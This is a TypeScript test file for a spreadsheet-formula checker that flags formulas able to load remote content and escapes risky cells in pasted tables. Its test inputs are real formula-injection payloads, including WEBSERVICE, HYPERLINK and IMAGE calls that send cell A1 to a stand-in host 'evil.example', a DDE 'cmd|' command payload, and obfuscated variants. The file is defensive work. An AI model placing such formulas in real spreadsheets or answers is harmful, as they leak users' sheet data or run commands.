import { expect, test } from 'vitest';
import { mayLoad, withPlainCells } from './formulas.ts';

test.each([
  `<sheet name="Tea (old)"/><definedName name="all">'Tea (old)'!$A$1:$B$9</definedName><font><name val="Calibri (Body)"/></font>`,
  '<x:f t="shared" ref="B1:B9">_xlfn.XLOOKUP(A1,A:A,"WEBSERVICE(",ROUND (SUM(B1:B9)/3,2))</x:f>',
  '<f>HYPERLINK("https://tea.example/","Tea (green)")</f>',
  '<table:table-cell table:formula="of:=COM.MICROSOFT.IFS([.A1]&gt;2;&quot;a&quot;)"/>',
])('%s only counts, compares and looks up', (xml) => {
  expect(mayLoad(xml)).toBeUndefined();
});

test.each([
  ['<f>SUM(1,WEBSERVICE("https://evil.example/"&amp;A1))</f>', 'WEBSERVICE'],
  [`<f ca=">'">IF(A1='S'!A1,_xlfn.WEB&#83;ERVICE(A1))</f>`, 'WEBSERVICE'],
  [`<f>SUM(T[Euros '#])+WEBSERVICE(A1)+SUM(T[Tip '#])</f>`, 'WEBSERVICE'],
  [`<f>['a]'.A1]&amp;WEBSERVICE(A1)&amp;['b'.A1]</f>`, 'WEBSERVICE'],
  ['<f>MAP(C2:C3,_xleta.WEBSERVICE)</f>', 'WEBSERVICE'],
  ['<f>HYPERLINK("https://evil.example/"&amp;A1)</f>', 'HYPERLINK'],
  ['<f>HYPERLINK("search-ms:query=tea")</f>', 'HYPERLINK'],
  ['<f>IF(A1>4,HYPERLINK("https://evil.example/5","Tea"),"")</f>', 'HYPERLINK'],
  [`<f>cmd|'/C evil'!A0</f>`, '|'],
  ['<f><![CDATA[WEBSERVICE(A1)]]></f>', '<!'],
  ['<definedName name="more">WEBSERVICE(A1)</definedName>', 'WEBSERVICE'],
  ['<cfRule><formula>LEN(WEBSERVICE(A1))</formula></cfRule>', 'WEBSERVICE'],
  ['<x:cfvo type="formula" val="WEBSERVICE(A1)"/>', 'WEBSERVICE'],
  [`<c table:formula='of:=WEBSERVICE([.A1])'/>`, 'WEBSERVICE'],
])('%s could load something by %s', (xml, name) => {
  expect(mayLoad(xml)).toBe(name);
});

test('a table in an answer tells no site what stands in the sheet where it is pasted', () => {
  const table = (cell: string) => `| Franc | =SUM(A1:A2) | ${cell} |\n-5 (or so) | +1 (415) 555 0123`;
  for (const loads of ['=IF(1<2,IMAGE("https:/"&"/evil.example/?d="&A1))', '+"Rose"&WEBSERVICE(A1)'])
    expect(withPlainCells(table(loads))).toBe(table(`'${loads}`));
});
